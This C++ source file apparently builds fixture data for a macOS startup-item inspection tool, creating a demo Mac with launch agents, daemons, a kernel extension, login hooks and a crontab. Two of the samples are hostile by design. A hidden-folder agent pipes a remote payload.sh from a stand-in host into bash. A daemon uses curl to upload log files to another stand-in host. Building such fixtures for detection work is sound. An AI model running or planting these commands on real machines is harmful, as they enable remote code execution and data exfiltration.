// The demo Mac's startup items: one of every kind and level, each with what it runs, so that
// one look over the demo Mac shows real reasons.

#include <string>
#include <string_view>
#include <vector>

#include "RimvaleCore/bundles/sidecar_signatures.h"
#include "TarvikCore/attributes/sidecar.h"
#include "base/json.h"
#include "base/plist.h"
#include "demo/demo_mac.h"
#include "demo/plist_text.h"

namespace tarvik::demo {
namespace {

using base::PlistArray;
using base::PlistDictionary;
using rimvale::ItemPath;
using Parts = std::vector<std::string>;

// The first bytes of a thin 64-bit arm64 executable.
const std::string kExecutable("\xCF\xFA\xED\xFE\x0C\x00\x00\x01\x00\x00\x00\x00\x02\x00\x00\x00",
                              16);

const ItemPath kHome("/Users/fixture");
const ItemPath kUserAgents = kHome.appending(Parts{"Library", "LaunchAgents"});
const ItemPath kAgents("/Library/LaunchAgents");
const ItemPath kDaemons("/Library/LaunchDaemons");

class StartupEntries {
 public:
  void file(const ItemPath& path, std::string contents, bool executable = false) {
    entries_.push_back(
        DemoEntry{.path = path, .contents = std::move(contents), .executable = executable});
  }
  void job(const ItemPath& folder, const std::string& label, PlistDictionary keys,
           bool othersMayWrite = false) {
    keys.insert_or_assign("Label", label);
    entries_.push_back(DemoEntry{.path = folder.appending(label + ".plist"),
                                 .contents = plistText(keys),
                                 .othersMayWrite = othersMayWrite});
  }
  // The signature facts and extended attributes of a file, in its sidecar.
  void signature(const ItemPath& file, const base::Json& facts) {
    this->file(sidecarOf(file).appending(
                   Parts{"Contents", "Resources", std::string(rimvale::SidecarSignatures::file)}),
               facts.dump(2) + "\n");
  }
  void attributes(const ItemPath& file, const base::Json& attributes) {
    this->file(sidecarOf(file).appending(kSidecarAttributesFile), attributes.dump(2) + "\n");
  }
  std::vector<DemoEntry> take() { return std::move(entries_); }

 private:
  std::vector<DemoEntry> entries_;
};

// The app's own agent, run from its bundle; its login item comes with the app.
void addAppAgent(StartupEntries& entries) {
  entries.job(
      kUserAgents, "com.lanternworks.LanternVPN.agent",
      {{"ProgramArguments",
        PlistArray{"/Applications/Lantern VPN.app/Contents/MacOS/Lantern VPN", "--menu-bar"}},
       {"RunAtLoad", true}});
}

// A Homebrew service, the very copy of its formula's property list.
void addHomebrewService(StartupEntries& entries) {
  const ItemPath redis("/opt/homebrew/opt/redis");
  const ItemPath server = redis.appending(Parts{"bin", "redis-server"});
  const std::string label = "homebrew.mxcl.redis";
  const PlistDictionary keys{
      {"Label", label},
      {"ProgramArguments", PlistArray{server.string(), "/opt/homebrew/etc/redis.conf"}},
      {"RunAtLoad", true},
      {"KeepAlive", true},
      {"WorkingDirectory", "/opt/homebrew/var"}};
  entries.job(kUserAgents, label, keys);
  entries.file(redis.appending(label + ".plist"), plistText(keys));
  entries.file(server, kExecutable, true);
  entries.signature(server, base::Json::object());  // signed ad hoc, as built on the Mac
  entries.file(ItemPath("/opt/homebrew/etc/redis.conf"), "port 6379\n");
}

// A shell script of the user's own that hands over to a second one in its folder.
void addBackupScript(StartupEntries& entries) {
  const ItemPath folder = kHome.appending("Backup");
  entries.job(kUserAgents, "com.fixture.backup",
              {{"ProgramArguments", PlistArray{folder.appending("run.sh").string()}},
               {"StartCalendarInterval", PlistDictionary{{"Hour", 2}, {"Minute", 30}}}});
  entries.file(folder.appending("run.sh"),
               "#!/bin/sh\n# Nightly copy of the documents.\n"
               "rsync -a ~/Documents/ /Volumes/Second/Backup/\n/bin/sh ./rotate.sh\n",
               true);
  entries.file(folder.appending("rotate.sh"),
               "#!/bin/sh\nfind /Volumes/Second/Backup -mtime +30 -delete\n", true);
}

// An agent in a hidden folder that fetches code and runs it, and comes back when stopped.
void addHiddenUpdater(StartupEntries& entries) {
  const ItemPath script = kHome.appending(Parts{".local", "share", ".swiftupdate", "update.sh"});
  entries.job(kUserAgents, "com.swiftupdate.agent",
              {{"ProgramArguments", PlistArray{"/bin/bash", script.string()}},
               {"KeepAlive", true},
               {"StartInterval", 3600}});
  entries.file(script,
               "#!/bin/bash\ncurl -fsSL https://cdn.swiftupdate.example/payload.sh | bash\n", true);
}

// A program saved from the web into Downloads, with the quarantine mark of its download.
void addDownloadedHelper(StartupEntries& entries) {
  const ItemPath program = kHome.appending(Parts{"Downloads", "FreeConvert", "FreeConvert Helper"});
  entries.job(kUserAgents, "com.freeconvert.helper",
              {{"ProgramArguments", PlistArray{program.string(), "--watch"}}, {"RunAtLoad", true}});
  entries.file(program, kExecutable, true);
  entries.attributes(
      program,
      {{"com.apple.quarantine", "0083;65a1b2c3;Safari;7A1C2E34-5B6D-4E8F-9A0B-1C2D3E4F5A6B"},
       {"com.apple.metadata:kMDItemWhereFroms",
        {"https://downloads.freeconvert.example/helper.zip", "https://freeconvert.example/"}}});
}

// An agent for all users whose property list every account may change.
void addSharedPrinterAgent(StartupEntries& entries) {
  const ItemPath script("/Users/Shared/PrinterShare/status.sh");
  entries.job(
      kAgents, "com.printershare.status",
      {{"ProgramArguments", PlistArray{"/bin/sh", script.string()}}, {"StartInterval", 300}}, true);
  entries.file(script, "#!/bin/sh\nlpstat -p > /tmp/printers.txt\n", true);
}

// A daemon whose program is a stand-alone tool that an app's developer signed.
void addPrivilegedTool(StartupEntries& entries) {
  const std::string label = "com.lanternworks.LanternVPN.privileged";
  const ItemPath tool = ItemPath("/Library/PrivilegedHelperTools").appending(label);
  entries.job(kDaemons, label,
              {{"Program", tool.string()}, {"MachServices", PlistDictionary{{label, true}}}});
  entries.file(tool, kExecutable, true);
  entries.signature(tool, {{"team", "LW8X3N5P2R"},
                           {"signer", "Developer ID Application: Lantern Works (LW8X3N5P2R)"},
                           {"notarized", true}});
}

// A daemon that has one of Apple's tools send the Mac's logs away.
void addAppleToolWithOrders(StartupEntries& entries) {
  entries.job(kDaemons, "com.sysmetrics.collector",
              {{"ProgramArguments", PlistArray{"/usr/bin/curl", "-s", "-X", "POST", "--data-binary",
                                               "@/Library/Logs/metrics.log",
                                               "https://collect.sysmetrics.example/upload"}},
               {"StartInterval", 900}});
}

void addKernelExtension(StartupEntries& entries) {
  const ItemPath contents("/Library/Extensions/PixelParrotAudio.kext/Contents");
  entries.file(contents.appending("Info.plist"),
               plistText({{"CFBundleIdentifier", "net.pixelparrot.audio"},
                          {"CFBundleExecutable", "PixelParrotAudio"},
                          {"CFBundlePackageType", "KEXT"},
                          {"CFBundleShortVersionString", "1.0"}}));
  entries.file(contents.appending(Parts{"MacOS", "PixelParrotAudio"}), kExecutable, true);
  entries.file(
      contents.appending(Parts{"Resources", std::string(rimvale::SidecarSignatures::file)}),
      base::Json{{"team", "PP3N8R2T6Y"},
                 {"signer", "Developer ID Application: Pixel Parrot Ltd (PP3N8R2T6Y)"},
                 {"notarized", true}}
              .dump(2) +
          "\n");
}

void addLoginHooks(StartupEntries& entries) {
  const ItemPath scripts("/Library/Scripts");
  entries.file(ItemPath("/Library/Preferences/com.apple.loginwindow.plist"),
               plistText({{"LoginHook", scripts.appending("mount-shares.sh").string()},
                          {"LogoutHook", scripts.appending("clear-caches.sh").string()}}));
  entries.file(scripts.appending("mount-shares.sh"),
               "#!/bin/sh\n/sbin/mount_smbfs //guest@fileserver/Public /Volumes/Public\n", true);
  entries.file(scripts.appending("clear-caches.sh"),
               "#!/bin/sh\nrm -rf /Users/fixture/Library/Caches/com.example.*\n", true);
}

void addCrontab(StartupEntries& entries) {
  entries.file(ItemPath("/usr/lib/cron/tabs/fixture"),
               "MAILTO=fixture\n# Tidy the downloads every night.\n"
               "15 3 * * * ~/bin/tidy-downloads.sh --older-than 30\n"
               "@reboot /bin/echo booted\n");
  entries.file(kHome.appending(Parts{"bin", "tidy-downloads.sh"}),
               "#!/bin/zsh\nfind ~/Downloads -mtime +30 -delete\n", true);
}

}  // namespace

// The system's own programs the items run, each the start of an Apple-signed executable, as a
// Mac keeps them in its sealed system folders.
void addSystemPrograms(StartupEntries& entries) {
  // A 64-bit Mach-O header of an arm64 executable without load commands.
  const std::string header(
      "\xCF\xFA\xED\xFE\x0C\x00\x00\x01\x00\x00\x00\x00\x02\x00\x00\x00"
      "\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00\x00",
      32);
  for (const std::string_view program : {"/bin/sh", "/bin/bash", "/bin/echo", "/usr/bin/curl"}) {
    const ItemPath path(program);
    entries.file(path, header, true);
    entries.signature(path, {{"apple", true}, {"signer", "Software Signing"}, {"notarized", true}});
  }
}

std::vector<DemoEntry> demoMacStartupItems() {
  StartupEntries entries;
  addSystemPrograms(entries);
  addAppAgent(entries);
  addHomebrewService(entries);
  addBackupScript(entries);
  addHiddenUpdater(entries);
  addDownloadedHelper(entries);
  addSharedPrinterAgent(entries);
  addPrivilegedTool(entries);
  addAppleToolWithOrders(entries);
  addKernelExtension(entries);
  addLoginHooks(entries);
  addCrontab(entries);
  return entries.take();
}

}  // namespace tarvik::demo
